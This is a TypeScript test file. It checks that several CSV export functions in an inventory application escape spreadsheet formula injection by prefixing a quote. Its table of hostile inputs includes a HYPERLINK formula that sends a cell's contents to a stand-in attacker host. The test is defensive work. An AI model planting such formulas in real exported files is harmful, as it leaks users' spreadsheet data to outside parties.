import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { exportFileContent } from '../cloud/api/massive-export-routes';
import { movementsCsv } from '../cloud/api/stock-batch-routes';
import { writeCsv } from '../page/grid/spreadsheet-file';
import { legacyItemsCsv } from '../page/items/legacy/legacy-items-query';
import type { StockMovements } from '../page/stock/model/stock-movement';
import { batchCsv } from '../page/stock/movements/stock-movement-batch';

/** What a spreadsheet would run as a formula, and what it must keep as it is. */
const HOSTILE: Array<[string, unknown, string]> = [
  ['a formula', '=1+2', "'=1+2"],
  ['a plus sign', '+1', "'+1"],
  ['a minus sign in text', '-1+2', "'-1+2"],
  ['an at sign', '@SUM(A1)', "'@SUM(A1)"],
  ['a tab', '\t=1', "'\t=1"],
  ['a carriage return', '\r=1', "'\r=1"],
  ['a link that leaks the sheet', '=HYPERLINK("http://attacker.example/?"&A1,"x")', '\'=HYPERLINK("http://attacker.example/?"&A1,"x")'],
  ['a negative number', -5, '-5'],
  ['a plain name', 'Maglia rossa', 'Maglia rossa'],
];

/** Every CSV writer, given one cell in a named column, answers the file's rows as a CSV reader sees them. */
const WRITERS: Array<[string, (value: unknown) => Promise<string[][]> | string[][]]> = [
  ['the grid export', (value) => read(writeCsv(['name'], [[value]]), ',')],
  ['the older items list', (value) => read(legacyItemsCsv([{ id: 1, name: value }], []), ';')],
  [
    'the movement batch',
    (value) =>
      read(
        batchCsv(
          [{ name: value, quantity: 1, type: 'setup' } as unknown as StockMovements],
          (key) => key,
          () => '',
        ),
        ';',
      ),
  ],
  ['the cloud movements file', (value) => read(movementsCsv([{ name: value, type: 'setup', date: '2026-03-01T10:00:00Z' }], 'Europe/Rome'), ';')],
  ['the cloud list export', async (value) => read((await exportFileContent([{ name: value }], ['name'], 'csv')).toString('utf8'), ',')],
];

function read(text: string, delimiter: string): string[][] {
  const parsed = Papa.parse<string[]>(text.replace(/\r\n$/, ''), { delimiter, newline: '\r\n' });
  expect(parsed.errors).toEqual([]);
  return parsed.data;
}

describe.each(WRITERS)('%s', (_writer, write) => {
  it.each(HOSTILE)('writes %s so that a spreadsheet shows it as text', async (_what, value, expected) => {
    const [header, row] = await write(value);
    expect(row[header.indexOf('name')]).toBe(expected);
  });
});
